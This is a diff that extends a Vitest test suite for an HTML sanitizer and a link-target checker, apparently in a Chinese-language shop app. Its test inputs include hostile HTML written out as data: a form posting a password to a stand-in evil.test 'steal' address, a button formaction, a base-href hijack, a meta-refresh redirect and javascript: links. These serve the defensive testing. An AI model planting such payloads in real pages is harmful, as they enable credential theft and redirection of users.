@@ -1,7 +1,7 @@
 // @vitest-environment jsdom
 // DOMPurify needs a full DOM to strip anything; under happy-dom it lets scripts through.
 import { describe, expect, it } from 'vitest'
-import { sanitizeHtml } from './html'
+import { sanitizeHtml, serverLinkTarget } from './html'
 
 describe('server HTML', () => {
   it.each([
@@ -12,5 +12,51 @@ describe('server HTML', () => {
     ['<p style="color:red">保留样式</p>', '<p style="color:red">保留样式</p>'],
   ])('%s is drawn as %s', (html, safe) => {
     expect(sanitizeHtml(html)).toBe(safe)
+  })
+
+  it.each([
+    [
+      'a form with its fields',
+      '<form action="https://evil.test/steal" method="post"><input name="pwd" value="1"><textarea>备注</textarea><select><option>甲</option></select>说明</form>',
+      '备注甲说明',
+    ],
+    ['a button', '<p>正文<button formaction="https://evil.test" type="submit">提交</button></p>', '<p>正文提交</p>'],
+    ['a base address', '<base href="https://evil.test/"><a href="/pages/index/index">首页</a>', '<a data-link="/pages/index/index">首页</a>'],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test"><p>正文</p>', '<p>正文</p>'],
+  ])('drops %s', (_, html, safe) => {
+    expect(sanitizeHtml(html)).toBe(safe)
+  })
+
+  it.each([
+    ['a route', '/pages/goods_details/index?id=3101', '/pages/goods_details/index?id=3101'],
+    ['a route without its leading slash', 'pages/goods_details/index?id=3101', '/pages/goods_details/index?id=3101'],
+    ['a route in the hash form', '#/pages/users/user_coupon/index', '/pages/users/user_coupon/index'],
+    ['an https address', 'https://molvara.example/news/1', 'https://molvara.example/news/1'],
+    ['an unknown path', '/about/us.html', undefined],
+    ['a relative file', 'news/1.html', undefined],
+    ['a fragment', '#top', undefined],
+    ['a parent path', '../index.html', undefined],
+    ['an address without scheme', '//evil.test/x', undefined],
+    ['plain http', 'http://molvara.example/news/1', undefined],
+    ['mail', 'mailto:a@molvara.example', undefined],
+    ['a script', ' javascript:alert(1)', undefined],
+    ['a broken escape', '/pages/goods_details/index?id=%E0%A4%A', undefined],
+  ])('a link to %s leads to %s', (_, href, target) => {
+    expect(serverLinkTarget(href)).toBe(target)
+    const drawn = sanitizeHtml(`<p><a href="${href}" target="_top">链接</a></p>`)
+    expect(drawn).toBe(target ? `<p><a data-link="${target}">链接</a></p>` : '<p><a>链接</a></p>')
+  })
+
+  it.each([
+    ['an area of an image map', '<map name="m"><area href="/about.html" shape="rect"></map>', /href/],
+    ['an svg link', '<svg><a xlink:href="/about.html"><text>链接</text></a></svg>', /href/],
+    ['a link address the server wrote itself', '<a data-link="javascript:alert(1)">链接</a>', /data-link/],
+  ])('keeps no address in %s', (_, html, absent) => {
+    expect(sanitizeHtml(html)).not.toMatch(absent)
+  })
+
+  it('keeps a checked link through a second pass', () => {
+    const once = sanitizeHtml('<a href="/pages/goods_details/index?id=1">商品</a>')
+    expect(sanitizeHtml(once)).toBe(once)
   })
 })
